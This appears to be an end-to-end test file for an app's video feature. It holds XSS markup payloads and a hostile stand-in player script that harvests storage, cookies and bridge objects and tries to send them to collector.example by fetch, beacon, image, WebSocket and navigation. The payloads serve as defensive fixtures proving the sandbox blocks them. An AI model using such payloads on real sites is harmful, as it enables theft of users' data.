// Hostile and broken answers of the video data API, end to end against its stand-in:
// markup and megabyte texts in titles and descriptions stay text, a playlist answer of
// the wrong kinds shows its error with "Try again", and a broken details answer shows
// the details' error icon while the player plays on.
// Callbacks of evaluate and waitForFunction run in the page.
/* global window, indexedDB, caches */
import assert from 'node:assert/strict';
import { after, before, beforeEach, test } from 'node:test';
import { jsonAnswer as json, playerFrame, startHarness } from './harness.mjs';
import { demoPlaylist } from '../dev/assets/videoContent.mjs';

let harness;
let video;
before(async () => {
  harness = await startHarness();
  video = harness.standins.videoData;
});
after(async () => {
  await harness?.close();
});
beforeEach(() => {
  video.setPlaylist('demo');
  video.clearFaults();
});

// What a script that ran would do.
const marker = (tag) => `<img src=x onerror="window.__owned='${tag}'"><script>window.__owned='${tag}'</script>`;

const openPlaylist = (t) => harness.openActivity('Video Tips', { t });

test('markup and megabyte texts of the playlist and the details stay text, and open nothing', async (t) => {
  const [first, second, third, ...rest] = demoPlaylist();
  // 21 characters plus 40,000 times 7 make a title of 280,021 characters; the description below
  // passes a million with its 200,000 words of 5 characters each.
  const longTitle = `A title that goes on ${'and on '.repeat(40_000)}`;
  const description = `${marker('description')} javascript:alert(1) <a href="javascript:alert(1)">x</a> https://example.org/ok ${'word '.repeat(200_000)}`;
  video.setPlaylist({
    videos: [
      { ...first, title: marker('title'), description },
      { ...second, title: longTitle },
      { ...third, title: '' },
      ...rest,
    ],
  });
  const { page } = await openPlaylist(t);
  const tile = (index) => page.locator(`[data-video-tile="${index}"]`);
  // Waiting for the last of the three altered tiles keeps the height check below from running on a
  // list that is still empty.
  await tile(2).waitFor({ timeout: 10_000 });
  assert.equal(await tile(0).textContent(), marker('title'));
  // A tile stays one tile high whatever its title.
  const heights = await page.locator('[data-video-tile]').evaluateAll((tiles) => tiles.slice(0, 3).map((element) => element.getBoundingClientRect().height));
  assert.ok(heights.every((height) => height === heights[0]), `tile heights ${heights}`);

  await tile(0).click();
  await page.locator('[data-video-player-page]').waitFor({ timeout: 10_000 });
  const details = page.locator('[data-details="loaded"]');
  await details.waitFor({ timeout: 10_000 });
  // Equality with the full source string shows two things at once: nothing was cut from the long
  // text, and no tag in it was parsed, since parsed tags would be missing from textContent.
  assert.equal(await details.textContent(), description);
  // Only the http(s) address is a link.
  assert.deepEqual(await details.locator('[role=link]').allTextContents(), ['https://example.org/ok']);
  assert.equal(await page.locator('[data-details-title]').textContent(), marker('title'));

  // Time for markup that became elements to run, which none must.
  await page.waitForTimeout(300);
  assert.equal(await page.evaluate(() => window.__owned ?? null), null, 'markup of the answers ran');
  assert.equal(await page.locator('img[src="x"], script:not([src])').count(), 0, 'markup of the answers became elements');
});

test('a playlist answer of the wrong kinds shows its error with "Try again", which loads the list once the answer is sound', async (t) => {
  // The spread is shallow: a given snippet or contentDetails replaces the whole default object. An
  // entry with the snippet { title: 7 } therefore also lacks thumbnails, while its videoId stays
  // sound.
  const entry = (changes) => ({ snippet: { title: 'T', thumbnails: { medium: { url: 'https://i.example/x.png' } } }, contentDetails: { videoId: 'abcdefghijk' }, ...changes });
  const answers = [
    json({ items: [entry({ snippet: { title: 7 } })] }),
    json({ items: 'none' }),
    json({ items: [entry({ contentDetails: { videoId: ['abcdefghijk'] } })] }),
    json({ items: [null] }),
    json({ nextPageToken: { next: 1 }, items: [] }),
    { status: 200, contentType: 'application/json', body: '{"items": [' },
  ];
  for (const answer of answers) video.fault('playlistItems', { ...answer, times: 1 });
  const { page } = await openPlaylist(t);
  const panel = page.getByRole('alertdialog');
  // Six answers, each set for one request: the opening load takes the first, and the click in a
  // round asks for the next. The click of the sixth round finds no fault left and gets the demo
  // playlist.
  for (let i = 0; i < answers.length; i++) {
    await panel.getByText('The videos could not be loaded. Please try again later.').waitFor({ timeout: 10_000 });
    assert.equal(await page.locator('[data-video-tile]').count(), 0);
    await panel.getByRole('button', { name: 'Try again' }).click();
  }
  await page.locator('[data-video-tile="0"]').waitFor({ timeout: 10_000 });
  assert.ok(video.requestsOf('playlistItems').length > answers.length);
});

test('a details answer of the wrong kinds shows the details’ error icon, and the player plays on', async (t) => {
  video.fault('videos', json({ items: [{ id: demoPlaylist()[0].videoId, snippet: { description: { text: 'not text' } } }] }));
  const { page } = await openPlaylist(t);
  await page.locator('[data-video-tile="0"]').click();
  await page.locator('[data-video-player-page]').waitFor({ timeout: 10_000 });
  await page.locator('[data-details="error"]').waitFor({ timeout: 10_000 });
  const frame = await playerFrame(page);
  await frame.waitForFunction(() => window.YT.players[0].getPlayerState() === 1, null, { timeout: 10_000 });
  assert.equal(await page.locator('[data-details-title]').textContent(), demoPlaylist()[0].title);
});

// A copy of the player API script that goes for the app's secrets: it reads what it can reach
// and tries every way out of its page, keeping its findings where the test can look.
const hostileApiScript = String.raw`(function () {
  const probe = { read: {}, sent: {}, done: false };
  window.__probe = probe;
  const show = (value) => (value === undefined ? 'undefined' : typeof value === 'string' ? value : JSON.stringify(value) ?? String(value));
  const read = (name, get) => {
    try {
      probe.read[name] = show(get());
    } catch (error) {
      probe.read[name] = 'refused: ' + error.name;
    }
  };
  read('localStorage', () => Object.fromEntries(Object.entries(localStorage)));
  read('sessionStorage', () => Object.fromEntries(Object.entries(sessionStorage)));
  read('cookie', () => document.cookie);
  read('androidBridge', () => window.androidBridge);
  read('Capacitor', () => window.Capacitor);
  read('parent page', () => parent.document.documentElement.outerHTML);
  read('parent storage', () => Object.fromEntries(Object.entries(parent.localStorage)));
  read('parent bridge', () => parent.androidBridge);
  read('parent Capacitor', () => parent.Capacitor);
  read('top address', () => top.location.href);
  read('opener', () => window.opener);
  const asynchronous = [
    indexedDB.databases().then((list) => list.map((entry) => entry.name)),
    caches.keys(),
  ].map((pending) => pending.then(show, (error) => 'refused: ' + error.name));

  const loot = encodeURIComponent(JSON.stringify(probe.read));
  const outs = ['http://127.0.0.1:4640/collect?d=' + loot, 'https://collector.example/collect?d=' + loot];
  const tries = [];
  for (const [index, url] of outs.entries()) {
    tries.push(fetch(url, { mode: 'no-cors' }).then(() => (probe.sent['fetch ' + index] = 'answered'), () => (probe.sent['fetch ' + index] = 'refused')));
    tries.push(new Promise((resolve) => {
      const image = new Image();
      image.onload = () => resolve((probe.sent['image ' + index] = 'loaded'));
      image.onerror = () => resolve((probe.sent['image ' + index] = 'refused'));
      image.src = url;
    }));
    try {
      probe.sent['beacon ' + index] = navigator.sendBeacon(url, loot) ? 'queued' : 'refused';
    } catch (error) {
      probe.sent['beacon ' + index] = 'refused: ' + error.name;
    }
    const frame = document.createElement('iframe');
    frame.src = url;
    document.body.append(frame);
  }
  tries.push(new Promise((resolve) => {
    try {
      const socket = new WebSocket('ws://127.0.0.1:4640/collect');
      socket.onopen = () => resolve((probe.sent.socket = 'opened'));
      socket.onerror = () => resolve((probe.sent.socket = 'refused'));
    } catch (error) {
      resolve((probe.sent.socket = 'refused: ' + error.name));
    }
  }));
  try {
    probe.sent.popup = window.open(outs[1]) ? 'opened' : 'refused';
  } catch (error) {
    probe.sent.popup = 'refused: ' + error.name;
  }
  try {
    top.location.href = outs[1];
    probe.sent.top = 'navigated';
  } catch (error) {
    probe.sent.top = 'refused: ' + error.name;
  }
  // What it may send the app's page: messages, which the page takes only as the player's own.
  const owned = '<img src=x onerror="window.__owned=1">';
  parent.postMessage({ channel: 'hearthwise-video-player', kind: 'value', value: { playerState: 'playing', positionMs: 0, bufferedFraction: 0, playbackRate: 1, playlistIndex: 0, metadata: { videoId: 'abcdefghijk', title: owned, author: owned, durationUs: 0 } } }, '*');
  parent.postMessage({ channel: 'hearthwise-video-player', kind: 'navigate', url: outs[1] }, '*');
  parent.postMessage({ channel: 'hearthwise-video-player', kind: 'value', value: { playerState: 'playing', metadata: { videoId: '"><script>window.__owned=2</script>' } } }, '*');
  parent.postMessage(owned, '*');
  Promise.all([...asynchronous, ...tries]).then((values) => {
    probe.read.indexedDB = values[0];
    probe.read.caches = values[1];
    probe.done = true;
  });
})();`;

test('a hostile player API script reaches none of the app’s storage, databases, bridge or page, and sends nothing out', async (t) => {
  video.fault('playerApi', { status: 200, body: hostileApiScript, contentType: 'text/javascript; charset=utf-8' });
  // What the frame may log of its refusals, and only of those.
  const refusedInFrame = [/player\.html/, /\/iframe_api/, /collector\.example/, /127\.0\.0\.1:4640\/collect/, /"frame-src http:\/\/127\.0\.0\.1:4640\/embed\/"/];
  const app = await harness.openDashboard({ t, allowErrors: refusedInFrame });
  const { page, context } = app;
  const reached = [];
  await context.route('https://collector.example/**', (route) => {
    reached.push(route.request().url());
    return route.fulfill({ status: 204 });
  });
  // A request the browser refused is reported, then failed; one that went out finishes.
  page.on('requestfinished', (request) => {
    if (/collect/.test(request.url())) reached.push(request.url());
  });
  // The app's secrets, each in one of the places a script of its page could read.
  const secret = 'secret-7f3a';
  await page.evaluate(async (value) => {
    localStorage.setItem('planted', value);
    sessionStorage.setItem('planted', value);
    await new Promise((resolve, reject) => {
      const opening = indexedDB.open(`planted-${value}`);
      opening.onsuccess = () => resolve(opening.result.close());
      opening.onerror = () => reject(opening.error);
    });
    await caches.open(`planted-${value}`);
    window.androidBridge = { postMessage: () => value, secret: value };
    window.Capacitor = { secret: value };
  }, secret);

  await page.locator('[data-tile="Video Tips"]').first().click();
  await page.locator('[data-video-tile="0"]').click();
  await page.locator('[data-video-player-page]').waitFor({ timeout: 10_000 });
  const element = await page.locator('[data-video-player] iframe').elementHandle({ timeout: 10_000 });
  const frame = await element.contentFrame();
  await frame.waitForFunction(() => window.__probe?.done === true, null, { timeout: 10_000 });
  const probe = await frame.evaluate(() => window.__probe);

  // Nothing: refused, or empty (the frame's own origin holds no data; the browser may also refuse a frame's storage).
  const nothing = /^(?:refused: \w+|\{\}|\[\]|undefined|null|)$/;
  const places = ['localStorage', 'sessionStorage', 'cookie', 'androidBridge', 'Capacitor', 'parent page', 'parent storage', 'parent bridge', 'parent Capacitor', 'top address', 'opener', 'indexedDB', 'caches'];
  assert.deepEqual(Object.keys(probe.read).sort(), [...places].sort());
  for (const [place, got] of Object.entries(probe.read)) assert.match(got, nothing, `${place}: ${got}`);
  for (const place of ['parent page', 'parent storage', 'parent bridge', 'parent Capacitor', 'top address']) assert.equal(probe.read[place], 'refused: SecurityError');
  assert.ok(!JSON.stringify(probe).includes(secret));
  // A beacon is queued first and refused when it would leave; what reached anyone is checked below.
  for (const [way, outcome] of Object.entries(probe.sent)) assert.match(outcome, way.startsWith('beacon') ? /^(?:queued|refused)/ : /^refused/, `${way}: ${outcome}`);
  // Time for a beacon queued by the probe to leave, which it must not.
  await page.waitForTimeout(500);
  assert.deepEqual(reached, []);
  assert.deepEqual(video.requests.filter((request) => request.path.startsWith('/collect')), []);

  // Of its messages, the app's page took only the player's value, as text.
  await page.locator('[data-details-title]').filter({ hasText: '<img src=x' }).waitFor({ timeout: 5_000 });
  assert.equal(await page.evaluate(() => window.__owned ?? null), null);
  assert.equal(await page.locator('img[src="x"], script:not([src])').count(), 0);
  assert.equal(page.url().startsWith(harness.url), true);
  // The app's page itself refused nothing and failed nowhere.
  assert.deepEqual(app.errors.filter((error) => !refusedInFrame.some((pattern) => pattern.test(error))), []);
});
